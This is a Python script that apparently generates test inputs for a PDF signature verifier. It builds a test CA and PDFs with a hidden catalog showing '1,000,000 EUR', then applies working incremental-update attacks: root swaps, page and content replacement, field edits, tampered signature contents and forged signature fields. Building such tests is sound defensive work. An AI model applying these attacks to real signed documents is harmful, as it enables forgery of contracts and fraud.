#!/usr/bin/python3
"""Inputs and attacks of the signature attack test.

  signature_attacks.py inputs OUTDIR
      OUTDIR/ca.crt, OUTDIR/signer.p12 (password "secret"; "Attack Signer", issued by
      "Attack Test CA", keys from vorlex_test_keys), OUTDIR/nss (an NSS database trusting the
      CA, for pdfsig -nssdir) and the unsigned inputs:
        table.pdf   one page ("The buyer pays 100 EUR") with the text field Text1, and a
                    second catalog with its own page ("1,000,000 EUR", red) that only the
                    first catalog's PieceInfo reaches; classic cross-reference table
        stream.pdf  the same in object streams with a cross-reference stream
        tex.pdf     a pdfTeX manual (PDF 1.5, cross-reference stream) with the hidden
                    catalog and the field added in an update in the same form
  signature_attacks.py attacks IN OUTDIR KIND,KIND,...
      each attack on IN into OUTDIR/KIND.pdf
  signature_attacks.py attack KIND IN OUT
      OUT is IN with one more update made by the attack KIND, written with a cross-reference
      section of the kind IN's last one has (a table or a stream):
        swap            nothing but a cross-reference section and a trailer whose Root
                        names the hidden catalog
        swap_info       the same, with the document information written again unchanged
        swap_catalog    the same, with the old catalog written again unchanged
        page            page 1 replaced by a new red page in the page tree
        content         a new content stream for page 1
        fill            Text1 filled in by PyMuPDF (python3-fitz), saved incrementally
        fieldtype       Text1's /FT changed to /Ch
        flags           Text1's /Ff set to 4096 (multiline)
        trailing        an object appended after the last %%EOF, without xref or trailer
        sig_missing, sig_null, sig_empty, sig_zeros
                        the signature dictionary written again with /Contents left out,
                        null, <> or all zeros
        usf_nobytes, usf_zerobytes, usf_nocontents, usf_nullcontents, usf_emptycontents
                        a second signature field whose forged dictionary has no /ByteRange,
                        [0 0 0 0], no /Contents, a null or an empty one
"""
import os
import re
import shutil
import subprocess
import sys
import zlib

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(HERE, "..", "..", "..", "..", "testsupport"))

TEX = "/usr/share/doc/texlive-doc/latex/base/ltnews01.pdf"


def run(*args, cwd=None):
    subprocess.run(args, check=True, capture_output=True, cwd=cwd, stdin=subprocess.DEVNULL, timeout=60)


# ---------------------------------------------------------------------------------------
# Keys.

def keys(out):
    import datetime
    from cryptography import x509
    from cryptography.hazmat.primitives import hashes, serialization
    from cryptography.hazmat.primitives.serialization import pkcs12
    from cryptography.x509.oid import ExtendedKeyUsageOID, NameOID
    import vorlex_test_keys

    now = datetime.datetime.utcnow()

    def name(cn):
        return x509.Name([x509.NameAttribute(NameOID.COMMON_NAME, cn)])

    ca_key = vorlex_test_keys.rsa("attack-ca")
    ca = (x509.CertificateBuilder().subject_name(name("Attack Test CA")).issuer_name(name("Attack Test CA"))
          .public_key(ca_key.public_key()).serial_number(0x5001)
          .not_valid_before(now - datetime.timedelta(days=1)).not_valid_after(now + datetime.timedelta(days=3650))
          .add_extension(x509.BasicConstraints(ca=True, path_length=None), critical=True)
          .add_extension(x509.KeyUsage(digital_signature=False, content_commitment=False, key_encipherment=False,
                                       data_encipherment=False, key_agreement=False, key_cert_sign=True,
                                       crl_sign=True, encipher_only=False, decipher_only=False), critical=True)
          .add_extension(x509.SubjectKeyIdentifier.from_public_key(ca_key.public_key()), critical=False)
          .sign(ca_key, hashes.SHA256()))
    key = vorlex_test_keys.rsa("attack-signer")
    cert = (x509.CertificateBuilder().subject_name(name("Attack Signer")).issuer_name(ca.subject)
            .public_key(key.public_key()).serial_number(0x5002)
            .not_valid_before(now - datetime.timedelta(days=1)).not_valid_after(now + datetime.timedelta(days=3650))
            .add_extension(x509.BasicConstraints(ca=False, path_length=None), critical=True)
            .add_extension(x509.KeyUsage(digital_signature=True, content_commitment=True, key_encipherment=False,
                                         data_encipherment=False, key_agreement=False, key_cert_sign=False,
                                         crl_sign=False, encipher_only=False, decipher_only=False), critical=True)
            .add_extension(x509.ExtendedKeyUsage([ExtendedKeyUsageOID.EMAIL_PROTECTION]), critical=False)
            .add_extension(x509.AuthorityKeyIdentifier.from_issuer_public_key(ca_key.public_key()), critical=False)
            .sign(ca_key, hashes.SHA256()))
    with open(os.path.join(out, "ca.crt"), "wb") as f:
        f.write(ca.public_bytes(serialization.Encoding.PEM))
    with open(os.path.join(out, "signer.p12"), "wb") as f:
        f.write(pkcs12.serialize_key_and_certificates(
            b"attack", key, cert, [ca], serialization.BestAvailableEncryption(b"secret")))
    nss = os.path.join(out, "nss")
    shutil.rmtree(nss, ignore_errors=True)
    os.makedirs(nss)
    run("certutil", "-N", "-d", "sql:" + nss, "--empty-password")
    run("certutil", "-A", "-d", "sql:" + nss, "-n", "ca", "-t", "CT,C,C", "-i", os.path.join(out, "ca.crt"))


# ---------------------------------------------------------------------------------------
# Inputs.

FONT = b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"
SHOWN = b"BT /F1 24 Tf 72 700 Td (The buyer pays 100 EUR) Tj ET"
HIDDEN = b"1 0 0 rg 0 0 612 792 re f 0 g BT /F1 24 Tf 72 700 Td (The buyer pays 1,000,000 EUR) Tj ET"


def made_with_pikepdf(path, streams):
    import pikepdf
    pdf = pikepdf.new()
    pdf.add_blank_page(page_size=(612, 792))
    font = pdf.make_indirect(pikepdf.Object.parse(FONT))
    resources = pikepdf.Dictionary(Font=pikepdf.Dictionary(F1=font))
    page = pdf.pages[0].obj
    page.Resources = resources
    page.Contents = pdf.make_stream(SHOWN)
    field = pdf.make_indirect(pikepdf.Dictionary(
        FT=pikepdf.Name.Tx, Type=pikepdf.Name.Annot, Subtype=pikepdf.Name.Widget, T="Text1",
        Rect=[72, 600, 372, 630], P=page, F=4, DA="/Helv 12 Tf 0 g"))
    page.Annots = pdf.make_indirect(pikepdf.Array([field]))
    helv = pdf.make_indirect(pikepdf.Object.parse(FONT))
    pdf.Root.AcroForm = pdf.make_indirect(pikepdf.Dictionary(
        Fields=[field], DA="/Helv 12 Tf 0 g", DR=pikepdf.Dictionary(Font=pikepdf.Dictionary(Helv=helv))))
    hidden_page = pdf.make_indirect(pikepdf.Dictionary(Type=pikepdf.Name.Page, MediaBox=[0, 0, 612, 792],
                                                       Resources=resources, Contents=pdf.make_stream(HIDDEN)))
    pages = pdf.make_indirect(pikepdf.Dictionary(Type=pikepdf.Name.Pages, Kids=[hidden_page], Count=1))
    hidden_page.Parent = pages
    # The hidden catalog shares the form: the signatures that will be added show in both.
    hidden = pdf.make_indirect(pikepdf.Dictionary(Type=pikepdf.Name.Catalog, Pages=pages,
                                                  AcroForm=pdf.Root.AcroForm))
    pdf.Root.PieceInfo = pikepdf.Dictionary(Vorlex=pikepdf.Dictionary(LastModified="D:20260101000000Z",
                                                                      Private=hidden))
    pdf.docinfo["/Title"] = "Offer"
    mode = pikepdf.ObjectStreamMode.generate if streams else pikepdf.ObjectStreamMode.disable
    pdf.save(path, object_stream_mode=mode, min_version="1.7", compress_streams=False)


def tex_input(path):
    """The pdfTeX manual with the hidden catalog and the field added in an update."""
    import pikepdf
    data = open(TEX, "rb").read()
    with pikepdf.open(TEX) as pdf:
        n = int(pdf.trailer.Size)
        page = pdf.pages[0].obj
        root = pdf.Root
        objects = {}
        font, content, hidden_page, pages, hidden, field, form, helv = range(n, n + 8)
        objects[font] = FONT
        objects[content] = stream_body(HIDDEN)
        objects[hidden_page] = (b"<< /Type /Page /MediaBox [0 0 612 792] /Parent %d 0 R /Contents %d 0 R"
                                b" /Resources << /Font << /F1 %d 0 R >> >> >>" % (pages, content, font))
        objects[pages] = b"<< /Type /Pages /Kids [%d 0 R] /Count 1 >>" % hidden_page
        objects[hidden] = b"<< /Type /Catalog /Pages %d 0 R /AcroForm %d 0 R >>" % (pages, form)
        objects[field] = (b"<< /FT /Tx /Type /Annot /Subtype /Widget /T (Text1) /Rect [72 600 372 630] /P %d 0 R"
                          b" /F 4 /DA (/Helv 12 Tf 0 g) >>" % page.objgen[0])
        objects[helv] = FONT
        objects[form] = b"<< /Fields [%d 0 R] /DA (/Helv 12 Tf 0 g) /DR << /Font << /Helv %d 0 R >> >> >>" % (
            field, helv)
        annots = [a.objgen[0] for a in page.Annots] if "/Annots" in page else []
        objects[page.objgen[0]] = dict_source(page, {"/Annots": refs(annots + [field])})
        objects[root.objgen[0]] = dict_source(root, {
            "/AcroForm": b"%d 0 R" % form,
            "/PieceInfo": b"<< /Vorlex << /LastModified (D:20260101000000Z) /Private %d 0 R >> >>" % hidden})
        trailer = trailer_of(pdf)
    open(path, "wb").write(append(data, objects, trailer, xref_stream(data)))


def inputs(out):
    os.makedirs(out, exist_ok=True)
    keys(out)
    made_with_pikepdf(os.path.join(out, "table.pdf"), False)
    made_with_pikepdf(os.path.join(out, "stream.pdf"), True)
    if os.path.exists(TEX):
        tex_input(os.path.join(out, "tex.pdf"))


# ---------------------------------------------------------------------------------------
# Updates.

def refs(numbers):
    return b"[" + b" ".join(b"%d 0 R" % n for n in numbers) + b"]"


def stream_body(data, extra=b""):
    return b"<< /Length %d%s >>\nstream\n" % (len(data), extra) + data + b"\nendstream"


def unparse(value):
    if isinstance(value, bool):
        return b"true" if value else b"false"
    if hasattr(value, "unparse"):
        return value.unparse()
    return str(value).encode()


def dict_source(obj, replace, drop=()):
    parts = [b"<<"]
    for key in obj.keys():
        if key in replace or key in drop:
            continue
        parts.append(key.encode() + b" " + unparse(obj.get(key)))
    for key, value in replace.items():
        parts.append(key.encode() + b" " + value)
    parts.append(b">>")
    return b" ".join(parts)


def last_startxref(data):
    return int(re.findall(rb"startxref\s+(\d+)", data)[-1])


def xref_stream(data):
    """Whether the file's last cross-reference section is a stream."""
    at = last_startxref(data)
    return not data[at:at + 4].startswith(b"xref")


def trailer_of(pdf):
    """The entries a new trailer carries over: Root, Info, ID."""
    t = {"Size": int(pdf.trailer.Size), "Root": pdf.Root.objgen[0]}
    if "/Info" in pdf.trailer and pdf.trailer.Info.is_indirect:
        t["Info"] = pdf.trailer.Info.objgen[0]
    if "/ID" in pdf.trailer:
        t["ID"] = unparse(pdf.trailer.ID)
    return t


def append(data, objects, trailer, as_stream):
    """data with an update holding the objects (number -> body) and a trailer."""
    body = bytearray(data)
    if not body.endswith(b"\n"):
        body += b"\n"
    offsets = {}
    for num in sorted(objects):
        offsets[num] = len(body)
        body += b"%d 0 obj\n" % num + objects[num] + b"\nendobj\n"
    size = max([trailer["Size"]] + [n + 1 for n in objects])
    entries = b"/Root %d 0 R" % trailer["Root"]
    if "Info" in trailer:
        entries += b" /Info %d 0 R" % trailer["Info"]
    if "ID" in trailer:
        entries += b" /ID " + trailer["ID"]
    entries += b" /Prev %d" % last_startxref(data)
    at = len(body)
    if as_stream:
        num = size
        size += 1
        offsets[num] = at
        rows = sorted(offsets.items())
        index, table = [], bytearray()
        for n, off in rows:
            index += [n, 1]
            table += b"\x01" + off.to_bytes(4, "big") + b"\x00"
        packed = zlib.compress(bytes(table))
        body += (b"%d 0 obj\n<< /Type /XRef /Size %d /W [1 4 1] /Index [%s] %s /Filter /FlateDecode /Length %d >>\n"
                 b"stream\n" % (num, size, b" ".join(b"%d" % i for i in index), entries, len(packed)))
        body += packed + b"\nendstream\nendobj\n"
    else:
        body += b"xref\n0 1\n0000000000 65535 f \n"
        for n in sorted(offsets):
            body += b"%d 1\n%010d 00000 n \n" % (n, offsets[n])
        body += b"trailer\n<< /Size %d " % size + entries + b" >>\n"
    body += b"startxref\n%d\n%%%%EOF\n" % at
    return bytes(body)


def find_field(pdf, name):
    for f in pdf.Root.AcroForm.Fields:
        if str(f.get("/T", "")) == name:
            return f
    raise SystemExit("no field " + name)


def signature_dictionary(pdf):
    for f in pdf.Root.AcroForm.Fields:
        if f.get("/FT") == "/Sig" and "/V" in f:
            return f.V
    raise SystemExit("no signature")


def attack(kind, path_in, path_out):
    import pikepdf
    data = open(path_in, "rb").read()
    as_stream = xref_stream(data)
    if kind == "trailing":
        open(path_out, "wb").write(data + b"\n999 0 obj\n<< /Type /Page /Contents (red) >>\nendobj\n")
        return
    if kind == "fill":
        import fitz
        # PyMuPDF appends to the file it opened.
        shutil.copyfile(path_in, path_out)
        doc = fitz.open(path_out)
        for page in doc:
            for widget in page.widgets():
                if widget.field_name == "Text1":
                    widget.field_value = "filled in"
                    widget.update()
        doc.saveIncr()
        doc.close()
        return
    with pikepdf.open(path_in) as pdf:
        trailer = trailer_of(pdf)
        n = trailer["Size"]
        objects = {}
        if kind.startswith("swap"):
            trailer["Root"] = pdf.Root.PieceInfo.Vorlex.Private.objgen[0]
            if kind == "swap_info":
                objects[trailer["Info"]] = dict_source(pdf.trailer.Info, {})
            if kind == "swap_catalog":
                objects[pdf.Root.objgen[0]] = dict_source(pdf.Root, {})
        elif kind == "page":
            page = pdf.pages[0].obj
            parent = page.Parent
            objects[n] = stream_body(HIDDEN)
            objects[n + 1] = dict_source(page, {"/Contents": b"%d 0 R" % n})
            kids = [k.objgen[0] for k in parent.Kids]
            kids[kids.index(page.objgen[0])] = n + 1
            objects[parent.objgen[0]] = dict_source(parent, {"/Kids": refs(kids)})
        elif kind == "content":
            page = pdf.pages[0].obj
            objects[n] = stream_body(HIDDEN)
            objects[page.objgen[0]] = dict_source(page, {"/Contents": b"%d 0 R" % n})
        elif kind in ("fieldtype", "flags"):
            field = find_field(pdf, "Text1")
            change = {"/FT": b"/Ch"} if kind == "fieldtype" else {"/Ff": b"4096"}
            objects[field.objgen[0]] = dict_source(field, change)
        elif kind.startswith("sig_"):
            sig = signature_dictionary(pdf)
            contents = {"sig_missing": None, "sig_null": b"null", "sig_empty": b"<>",
                        "sig_zeros": b"<" + b"0" * len(bytes(sig.Contents)) * 2 + b">"}[kind]
            objects[sig.objgen[0]] = dict_source(sig, {} if contents is None else {"/Contents": contents},
                                                 drop=("/Contents",))
        elif kind.startswith("usf_"):
            # A second signature field whose dictionary no signer made.
            value = {"usf_nobytes": b"/Contents <3003020100>",
                     "usf_zerobytes": b"/ByteRange [0 0 0 0] /Contents <3003020100>",
                     "usf_nocontents": b"/ByteRange [0 10 20 10]",
                     "usf_nullcontents": b"/ByteRange [0 10 20 10] /Contents null",
                     "usf_emptycontents": b"/ByteRange [0 10 20 10] /Contents <>"}[kind]
            page = pdf.pages[0].obj
            objects[n] = b"<< /Type /Sig /Filter /Adobe.PPKLite /SubFilter /adbe.pkcs7.detached " + value + b" >>"
            objects[n + 1] = (b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Forged) /V %d 0 R /Rect [0 0 0 0]"
                              b" /P %d 0 R >>" % (n, page.objgen[0]))
            form = pdf.Root.AcroForm
            fields = [f.objgen[0] for f in form.Fields] + [n + 1]
            objects[form.objgen[0]] = dict_source(form, {"/Fields": refs(fields)})
            annots = [a.objgen[0] for a in page.Annots] + [n + 1]
            objects[page.objgen[0]] = dict_source(page, {"/Annots": refs(annots)})
        else:
            raise SystemExit("unknown attack " + kind)
    open(path_out, "wb").write(append(data, objects, trailer, as_stream))


if __name__ == "__main__":
    if sys.argv[1] == "inputs":
        inputs(sys.argv[2])
    elif sys.argv[1] == "attack":
        attack(sys.argv[2], sys.argv[3], sys.argv[4])
    elif sys.argv[1] == "attacks":
        # Every attack of the list on IN, into OUTDIR/KIND.pdf.
        for kind in sys.argv[4].split(","):
            attack(kind, sys.argv[2], os.path.join(sys.argv[3], kind + ".pdf"))
    else:
        raise SystemExit(__doc__)
